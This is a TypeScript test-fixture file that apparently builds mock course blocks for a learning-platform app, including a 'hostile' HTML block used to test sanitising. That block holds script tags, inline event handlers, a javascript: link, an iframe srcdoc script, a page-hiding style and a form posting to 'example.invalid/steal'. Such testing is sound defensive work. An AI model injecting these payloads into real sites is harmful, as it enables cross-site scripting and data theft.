import type { Course, CourseBlockRecord } from './courses';
import { png, type StoredFile } from './files';

/**
 * Blocks whose body the site renders: an HTML block with markup, a picture and a link, a block with only a title
 * (the app shows it as a row opening its own screen) and a hostile one. In their text `{siteurl}` stands for the
 * site's address and `@@PLUGINFILE@@` for the block's own file area, as the site rewrites them when it answers.
 */

/** Context id of a block instance, where its files live. */
export function blockContextId(instanceid: number): number {
  return 20000 + instanceid;
}

/** The address of a block's file area under the site (without a token: the app adds it). */
export function blockFileArea(siteUrl: string, block: Pick<CourseBlockRecord, 'instanceid' | 'name'>): string {
  return `${siteUrl}/pluginfile.php/${blockContextId(block.instanceid)}/block_${block.name}/content/0`;
}

/**
 * The same server under another origin (the loopback name for the loopback address and the other way round): what
 * the block's foreign picture is served from.
 */
export function foreignOrigin(siteUrl: string): string {
  const url = new URL(siteUrl);
  url.hostname = url.hostname === 'localhost' ? '127.0.0.1' : 'localhost';
  return url.origin;
}

/**
 * A block's text as the site sends it: `{siteurl}`, `{foreignurl}` and `@@PLUGINFILE@@` replaced by the site's,
 * another origin's and the block's file area's addresses.
 */
export function renderBlockText(siteUrl: string, block: CourseBlockRecord, text: string): string {
  return text
    .replaceAll('{siteurl}', siteUrl)
    .replaceAll('{foreignurl}', foreignOrigin(siteUrl))
    .replaceAll('@@PLUGINFILE@@', blockFileArea(siteUrl, block));
}

/** An HTML block: formatted text, a picture of the block's file area and a link to a course of the site. */
export function noticeBoardBlock(instanceid: number, courseid: number): CourseBlockRecord {
  return {
    instanceid,
    name: 'html',
    region: 'side-pre',
    contents: {
      title: 'Notice board',
      content:
        '<p>Exams start in <strong>June</strong>.</p>' +
        '<p><img src="@@PLUGINFILE@@/timetable.png" alt="Exam timetable" width="48" height="24"></p>' +
        `<p><a href="{siteurl}/course/view.php?id=${courseid}">Revision course</a></p>`,
      footer: '<p>Posted by the office</p>',
    },
  };
}

/**
 * A hostile HTML block: script, inline handlers, a script address, a frame of a script, a style that would hide
 * the page, a form posting away and a picture of another origin (which must never get the account's token).
 */
export function hostileBlock(instanceid: number): CourseBlockRecord {
  return {
    instanceid,
    name: 'html',
    region: 'side-pre',
    contents: {
      title: 'Hostile <b>notice</b>',
      content:
        '<p class="hostile-text">Nothing to see.</p>' +
        '<script>window.__hostileBlock = "script";</script>' +
        '<img src="@@PLUGINFILE@@/missing.png" onerror="window.__hostileBlock = \'onerror\'" alt="">' +
        '<a class="hostile-link" href="javascript:window.__hostileBlock=\'href\'">Click</a>' +
        '<iframe srcdoc="<script>parent.__hostileBlock=\'frame\'</script>"></iframe>' +
        '<style>ion-app { display: none !important; }</style>' +
        '<form action="https://example.invalid/steal" method="post"><input name="q"><button>Send</button></form>' +
        '<img class="hostile-foreign" src="{foreignurl}/theme/image.php/boost/core/1/course-hist" alt="Foreign">',
      footer: '<div onmouseover="window.__hostileBlock = \'footer\'">Footer</div>',
    },
  };
}

/** A block type that the app shows as a title row opening its own screen (the user's private files). */
export function privateFilesBlock(instanceid: number): CourseBlockRecord {
  return {
    instanceid,
    name: 'private_files',
    region: 'side-pre',
    contents: { title: 'Private files', content: '', footer: '' },
  };
}

/** The picture that the HTML blocks show from their own file area. */
const BLOCK_PICTURE = 'timetable.png';

/** Stores, for every course and dashboard block whose text shows the block picture, that picture in its area. */
export function addBlockFiles(data: {
  courses: Course[];
  dashboardBlocks: Record<number, CourseBlockRecord[]>;
  files: StoredFile[];
}): void {
  const blocks = [...data.courses.flatMap((c) => c.blocks), ...Object.values(data.dashboardBlocks).flat()];
  for (const block of blocks) {
    if (!block.contents?.content.includes(`@@PLUGINFILE@@/${BLOCK_PICTURE}`)) continue;
    data.files.push({
      contextid: blockContextId(block.instanceid),
      component: `block_${block.name}`,
      filearea: 'content',
      itemid: 0,
      filepath: '/',
      filename: BLOCK_PICTURE,
      mimetype: 'image/png',
      content: png(48, 24, [21, 101, 192]),
      timecreated: 1559556000,
      timemodified: 1559556000,
      author: 'Tess Teacher',
      license: 'allrightsreserved',
      sortorder: 0,
    });
  }
}
